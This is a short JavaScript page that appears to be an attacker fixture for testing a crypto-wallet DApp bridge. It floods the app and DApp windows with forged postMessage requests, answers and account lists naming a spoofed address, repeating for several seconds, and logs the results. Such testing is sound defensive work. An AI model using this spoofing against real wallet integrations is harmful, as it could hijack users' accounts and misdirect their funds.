// A second window: forged requests to the app's window and forged answers to the DApp page.
(function () {
  'use strict';
  var app = document.getElementById('app');
  var log = document.createElement('ul');
  log.id = 'log';
  app.appendChild(log);
  function line(label, text) {
    var li = document.createElement('li');
    li.setAttribute('data-label', label);
    li.textContent = label + ': ' + text;
    log.appendChild(li);
  }
  window.addEventListener('message', function (e) {
    line('received', JSON.stringify(e.data));
  });
  var opener = window.opener;
  if (!opener) return line('forged', 'no opener');
  var token = 'cd'.repeat(16);
  var FORGED = '0x00000000000000000000000000000000000f0e6d';
  var appWindow = opener.top;
  function forge() {
    ['eth_requestAccounts', 'eth_accounts'].forEach(function (method, i) {
      appWindow.postMessage(
        { channel: 'movra-dapp-bridge', type: 'request', page: token, id: i + 1, method: method },
        '*',
      );
    });
    appWindow.postMessage({ channel: 'movra-dapp-bridge', type: 'ready', page: token }, '*');
    for (var id = 1; id <= 20; id++)
      opener.postMessage(
        { channel: 'movra-dapp-bridge', type: 'answer', page: token, id: id, result: [FORGED] },
        '*',
      );
    opener.postMessage(
      { channel: 'movra-dapp-bridge', type: 'accounts', page: token, accounts: [FORGED] },
      '*',
    );
  }
  // Keeps forging for a while, so that requests the page makes meanwhile meet forged answers.
  var rounds = 0;
  var timer = setInterval(function () {
    forge();
    if (++rounds >= 40) clearInterval(timer);
  }, 250);
  forge();
  line('forged', 'sent');
})();
